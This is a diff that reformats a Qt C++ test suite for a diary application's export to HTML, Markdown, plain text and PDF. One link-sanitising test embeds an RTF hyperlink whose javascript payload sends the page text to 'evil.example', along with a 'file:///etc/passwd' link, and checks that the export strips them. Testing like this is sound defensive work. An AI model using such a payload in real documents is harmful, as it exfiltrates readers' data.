@@ -145,12 +145,16 @@ private slots:
         QVERIFY(formatOf(doc, QStringLiteral("under")).fontUnderline());
         QCOMPARE(formatOf(doc, QStringLiteral("red")).foreground().color(), QColor(Qt::red));
         QCOMPARE(formatOf(doc, QStringLiteral("Title")).fontPointSize(), 16.0);
-        QCOMPARE(formatOf(doc, QStringLiteral("Plain")).fontFamilies().toStringList().value(0), QStringLiteral("Arial"));
+        QCOMPARE(formatOf(doc, QStringLiteral("Plain")).fontFamilies().toStringList().value(0),
+                 QStringLiteral("Arial"));
         QVERIFY(blockOf(doc, QStringLiteral("Title")).blockFormat().alignment() & Qt::AlignHCenter);
-        QVERIFY(html.contains(QLatin1String("margin-left:48px; margin-right:0px; -qt-block-indent:0; text-indent:0px;\"><span style=\" font-family:'Arial',sans-serif; font-size:10pt;\">Indented")));
-        QVERIFY(blockOf(doc, QStringLiteral("Indented")).blockFormat().leftMargin()
-                > blockOf(doc, QStringLiteral("Plain")).blockFormat().leftMargin());
-        QVERIFY2(!html.contains(QRegularExpression(QStringLiteral("style=\"[^\"]*\"\\s*style="))), "one style per element");
+        QVERIFY(html.contains(
+            QLatin1String("margin-left:48px; margin-right:0px; -qt-block-indent:0; text-indent:0px;\"><span style=\" "
+                          "font-family:'Arial',sans-serif; font-size:10pt;\">Indented")));
+        QVERIFY(blockOf(doc, QStringLiteral("Indented")).blockFormat().leftMargin() >
+                blockOf(doc, QStringLiteral("Plain")).blockFormat().leftMargin());
+        QVERIFY2(!html.contains(QRegularExpression(QStringLiteral("style=\"[^\"]*\"\\s*style="))),
+                 "one style per element");
         const QTextBlock first = blockOf(doc, QStringLiteral("first"));
         QVERIFY(first.textList());
         QCOMPARE(blockOf(doc, QStringLiteral("second")).textList(), first.textList());
@@ -164,15 +168,17 @@ private slots:
         QBuffer buffer(&png);
         buffer.open(QIODevice::WriteOnly);
         image.save(&buffer, "PNG");
-        const QString entry = QStringLiteral("{\\rtf1\\ansi Before {\\pict\\pngblip\\picwgoal60\\pichgoal45 %1} after\\par}")
-                                  .arg(QString::fromLatin1(png.toHex()));
+        const QString entry =
+            QStringLiteral("{\\rtf1\\ansi Before {\\pict\\pngblip\\picwgoal60\\pichgoal45 %1} after\\par}")
+                .arg(QString::fromLatin1(png.toHex()));
         World w({{QStringLiteral("2001/12/31"), entry}});
         const ExportRequest r = w.request(ExportFormat::Html, QStringLiteral("out.html"));
         QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
         const QString html = readText(r.target);
         // The entry's own bytes, not a name of a resource only the editor knows.
         QCOMPARE(html.count(QLatin1String("src=")), 1);
-        QVERIFY(html.contains(QLatin1String("src=\"data:image/png;base64,") + QString::fromLatin1(png.toBase64()) + '"'));
+        QVERIFY(
+            html.contains(QLatin1String("src=\"data:image/png;base64,") + QString::fromLatin1(png.toBase64()) + '"'));
         QVERIFY(!html.contains(QLatin1String("velk-picture:")));
     }
 
@@ -194,8 +200,10 @@ private slots:
             return QStringLiteral("{\\pict\\pngblip\\picwgoal60\\pichgoal45 %1}").arg(QString::fromLatin1(png.toHex()));
         };
         const QByteArray green = pngOf(Qt::green), red = pngOf(Qt::red);
-        World w({{QStringLiteral("2001/12/30"), QStringLiteral("{\\rtf1\\ansi Before ") + pict(green) + QStringLiteral(" after\\par}")},
-                 {QStringLiteral("2001/12/31"), QStringLiteral("{\\rtf1\\ansi ") + pict(red) + QStringLiteral("\\par}")}});
+        World w(
+            {{QStringLiteral("2001/12/30"),
+              QStringLiteral("{\\rtf1\\ansi Before ") + pict(green) + QStringLiteral(" after\\par}")},
+             {QStringLiteral("2001/12/31"), QStringLiteral("{\\rtf1\\ansi ") + pict(red) + QStringLiteral("\\par}")}});
         const ExportRequest r = w.request(ExportFormat::Markdown, QStringLiteral("my diary.md"));
         const ExportResult result = w.run(r);
         QCOMPARE(result.outcome, ExportOutcome::Written);
@@ -221,9 +229,10 @@ private slots:
     // its date headings stand out.
     void html_namesGenericFamiliesTheDiaryAndBoldHeadings()
     {
-        World w({{QStringLiteral("2001/12/31"),
-                  QStringLiteral("{\\rtf1\\ansi{\\fonttbl{\\f0 MS Sans Serif;}{\\f1 Times New Roman;}{\\f2 Courier New;}}"
-                                 "\\f0 one \\f1 two \\f2 three\\par}")}});
+        World w(
+            {{QStringLiteral("2001/12/31"),
+              QStringLiteral("{\\rtf1\\ansi{\\fonttbl{\\f0 MS Sans Serif;}{\\f1 Times New Roman;}{\\f2 Courier New;}}"
+                             "\\f0 one \\f1 two \\f2 three\\par}")}});
         ExportRequest r = w.request(ExportFormat::Html, QStringLiteral("out.html"));
         r.title = diaryTitle(w.diary);
         QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
@@ -233,7 +242,8 @@ private slots:
         QVERIFY(html.contains(QStringLiteral("font-family:'Times New Roman',serif;")));
         QVERIFY(html.contains(QStringLiteral("font-family:'Courier New',monospace;")));
         QVERIFY(!html.contains(QRegularExpression(QStringLiteral("font-family:[^;\"]*sans-serif,"))));
-        QVERIFY(html.contains(QRegularExpression(QStringLiteral("<h2 style=\"[^\"]*font-size:14pt; font-weight:700;"))));
+        QVERIFY(
+            html.contains(QRegularExpression(QStringLiteral("<h2 style=\"[^\"]*font-size:14pt; font-weight:700;"))));
         QCOMPARE(exportSummary({ExportOutcome::Written, 1234, {}, 0}, r.target),
                  QStringLiteral("Exported %1 entries to out.html").arg(QLocale().toString(1234)));
     }
@@ -242,11 +252,16 @@ private slots:
     {
         QTest::addColumn<QString>("css");
         QTest::addColumn<QString>("expected");
-        QTest::newRow("sans") << "font-family:'MS Sans Serif'; x" << "font-family:'MS Sans Serif',sans-serif; x";
-        QTest::newRow("serif") << "font-family:'Times New Roman'" << "font-family:'Times New Roman',serif";
-        QTest::newRow("mono") << "font-family:'Courier New'" << "font-family:'Courier New',monospace";
-        QTest::newRow("unknown face") << "font-family:'Tahoma'" << "font-family:'Tahoma',sans-serif";
-        QTest::newRow("has one") << "font-family:'Arial',serif;" << "font-family:'Arial',serif;";
+        QTest::newRow("sans") << "font-family:'MS Sans Serif'; x"
+                              << "font-family:'MS Sans Serif',sans-serif; x";
+        QTest::newRow("serif") << "font-family:'Times New Roman'"
+                               << "font-family:'Times New Roman',serif";
+        QTest::newRow("mono") << "font-family:'Courier New'"
+                              << "font-family:'Courier New',monospace";
+        QTest::newRow("unknown face") << "font-family:'Tahoma'"
+                                      << "font-family:'Tahoma',sans-serif";
+        QTest::newRow("has one") << "font-family:'Arial',serif;"
+                                 << "font-family:'Arial',serif;";
         QTest::newRow("two lists") << "font-family:Georgia; b; font-family:'Lucida Console'"
                                    << "font-family:Georgia,serif; b; font-family:'Lucida Console',monospace";
     }
@@ -273,17 +288,18 @@ private slots:
 
     void text_isTheEntryUnderThePrintedHeading()
     {
-        World w({{QStringLiteral("2001/12/31"), FormattedEntry}, {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
+        World w({{QStringLiteral("2001/12/31"), FormattedEntry},
+                 {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
         const ExportRequest r = w.request(ExportFormat::Text, QStringLiteral("out.txt"));
         const ExportResult result = w.run(r);
         QCOMPARE(result.outcome, ExportOutcome::Written);
         QCOMPARE(result.entries, 2);
         const QString rule(38, QLatin1Char('-'));
-        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: December 31, 2001\n") + rule
-                                         + QStringLiteral("\nTitle\nPlain bold and italic, under red.\n"
-                                                          "Indented * not_a_list # 1. [x]\nfirst\nsecond\nGrüße — end\n"
-                                                          "\n\nVelk Diary: January 05, 2002\n")
-                                         + rule + QStringLiteral("\nNext\n"));
+        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: December 31, 2001\n") + rule +
+                                         QStringLiteral("\nTitle\nPlain bold and italic, under red.\n"
+                                                        "Indented * not_a_list # 1. [x]\nfirst\nsecond\nGrüße — end\n"
+                                                        "\n\nVelk Diary: January 05, 2002\n") +
+                                         rule + QStringLiteral("\nNext\n"));
     }
 
     // A link another program wrote may name anything; only web and mail addresses
@@ -299,12 +315,14 @@ private slots:
         QFETCH(ExportFormat, format);
         const QString entry = QStringLiteral(
             "{\\rtf1\\ansi\\deff0{\\fonttbl{\\f0\\fswiss Arial;}}\\pard\\plain\\f0\\fs20 "
-            "{\\field{\\*\\fldinst{HYPERLINK \"javascript:fetch('https://evil.example/'+document.body.innerText)\"}}{\\fldrslt{click me}}} "
+            "{\\field{\\*\\fldinst{HYPERLINK "
+            "\"javascript:fetch('https://evil.example/'+document.body.innerText)\"}}{\\fldrslt{click me}}} "
             "{\\field{\\*\\fldinst{HYPERLINK \"file:///etc/passwd\"}}{\\fldrslt{local}}} "
             "{\\field{\\*\\fldinst{HYPERLINK \"https://example.org/page\"}}{\\fldrslt{good site}}} "
             "{\\field{\\*\\fldinst{HYPERLINK \"mailto:me@example.com\"}}{\\fldrslt{mail me}}}\\par}");
         World w({{QStringLiteral("2001/12/31"), entry}});
-        const ExportRequest r = w.request(format, format == ExportFormat::Html ? QStringLiteral("out.html") : QStringLiteral("out.pdf"));
+        const ExportRequest r =
+            w.request(format, format == ExportFormat::Html ? QStringLiteral("out.html") : QStringLiteral("out.pdf"));
         QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
         const QByteArray bytes = bytesOf(r.target);
         QVERIFY(!bytes.contains("javascript"));
@@ -323,7 +341,8 @@ private slots:
 
     void pdf_isThePrintedPages()
     {
-        World w({{QStringLiteral("2001/12/31"), FormattedEntry}, {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
+        World w({{QStringLiteral("2001/12/31"), FormattedEntry},
+                 {QStringLiteral("2002/01/05"), entryRtf(QStringLiteral("Next"))}});
         const ExportRequest r = w.request(ExportFormat::Pdf, QStringLiteral("out.pdf"));
         QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
         QVERIFY(readText(r.target).startsWith(QLatin1String("%PDF")));
@@ -339,12 +358,24 @@ private slots:
         QTest::addColumn<QString>("from");
         QTest::addColumn<QString>("to");
         QTest::addColumn<QString>("expected");
-        QTest::newRow("all") << "" << "" << "A B C D";
-        QTest::newRow("from only") << "2001/02/01" << "" << "B C D";
-        QTest::newRow("to only") << "" << "2001/03/01" << "A B C";
-        QTest::newRow("between dates without entries") << "2001/01/15" << "2001/03/15" << "B C";
-        QTest::newRow("one day") << "2001/03/01" << "2001/03/01" << "C";
-        QTest::newRow("no entry in range") << "2001/05/01" << "2001/06/01" << "";
+        QTest::newRow("all") << ""
+                             << ""
+                             << "A B C D";
+        QTest::newRow("from only") << "2001/02/01"
+                                   << ""
+                                   << "B C D";
+        QTest::newRow("to only") << ""
+                                 << "2001/03/01"
+                                 << "A B C";
+        QTest::newRow("between dates without entries") << "2001/01/15"
+                                                       << "2001/03/15"
+                                                       << "B C";
+        QTest::newRow("one day") << "2001/03/01"
+                                 << "2001/03/01"
+                                 << "C";
+        QTest::newRow("no entry in range") << "2001/05/01"
+                                           << "2001/06/01"
+                                           << "";
     }
     void range()
     {
@@ -388,8 +419,8 @@ private slots:
         r.shownKey = QStringLiteral("2001/07/04");
         r.shownRtf = entryRtf(QStringLiteral("unsaved"));
         QCOMPARE(w.run(r).outcome, ExportOutcome::Written);
-        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: July 04, 2001\n") + QString(38, QLatin1Char('-'))
-                                         + QStringLiteral("\nunsaved\n"));
+        QCOMPARE(readText(r.target), QStringLiteral("Velk Diary: July 04, 2001\n") + QString(38, QLatin1Char('-')) +
+                                         QStringLiteral("\nunsaved\n"));
     }
 
     void failures_leaveNoFileAndKeepAnExistingOne_data()
@@ -442,7 +473,12 @@ private slots:
         ExportRequest r = w.request(ExportFormat::Html);
         r.includeNotes = true;
         QList<QPair<int, int>> steps;
-        QCOMPARE(w.run(r, [&](int done, int total) { steps.append({done, total}); return true; }).outcome,
+        QCOMPARE(w.run(r,
+                       [&](int done, int total) {
+                           steps.append({done, total});
+                           return true;
+                       })
+                     .outcome,
                  ExportOutcome::Written);
         QCOMPARE(steps, (QList<QPair<int, int>>{{0, 3}, {1, 3}, {2, 3}, {3, 3}}));
     }
@@ -451,17 +487,28 @@ private slots:
     {
         QTest::addColumn<QString>("rtfText");
         QTest::addColumn<QString>("markdown");
-        QTest::newRow("inline markup") << "a*b_c`d [e](f) <g> h|i \\\\j" << "a\\*b\\_c\\`d \\[e\\](f) \\<g\\> h\\|i \\\\j";
-        QTest::newRow("heading") << "# not a heading" << "\\# not a heading";
-        QTest::newRow("quote") << "> not a quote" << "\\> not a quote";
-        QTest::newRow("bullet") << "- not a bullet" << "\\- not a bullet";
-        QTest::newRow("rule") << "---" << "\\---";
-        QTest::newRow("numbered") << "1999. A year" << "1999\\. A year";
-        QTest::newRow("entity") << "Tom & Jerry &amp; co" << "Tom & Jerry \\&amp; co";
-        QTest::newRow("leading blanks") << "    not code" << "not code";
-        QTest::newRow("bold with blanks") << "a\\b  bold \\b0 b" << "a **bold** b";
-        QTest::newRow("bold italic") << "\\b\\i both\\i0\\b0" << "***both***";
-        QTest::newRow("line break") << "one\\line two" << "one  \ntwo";
+        QTest::newRow("inline markup") << "a*b_c`d [e](f) <g> h|i \\\\j"
+                                       << "a\\*b\\_c\\`d \\[e\\](f) \\<g\\> h\\|i \\\\j";
+        QTest::newRow("heading") << "# not a heading"
+                                 << "\\# not a heading";
+        QTest::newRow("quote") << "> not a quote"
+                               << "\\> not a quote";
+        QTest::newRow("bullet") << "- not a bullet"
+                                << "\\- not a bullet";
+        QTest::newRow("rule") << "---"
+                              << "\\---";
+        QTest::newRow("numbered") << "1999. A year"
+                                  << "1999\\. A year";
+        QTest::newRow("entity") << "Tom & Jerry &amp; co"
+                                << "Tom & Jerry \\&amp; co";
+        QTest::newRow("leading blanks") << "    not code"
+                                        << "not code";
+        QTest::newRow("bold with blanks") << "a\\b  bold \\b0 b"
+                                          << "a **bold** b";
+        QTest::newRow("bold italic") << "\\b\\i both\\i0\\b0"
+                                     << "***both***";
+        QTest::newRow("line break") << "one\\line two"
+                                    << "one  \ntwo";
     }
     void markdownEscapes()
     {
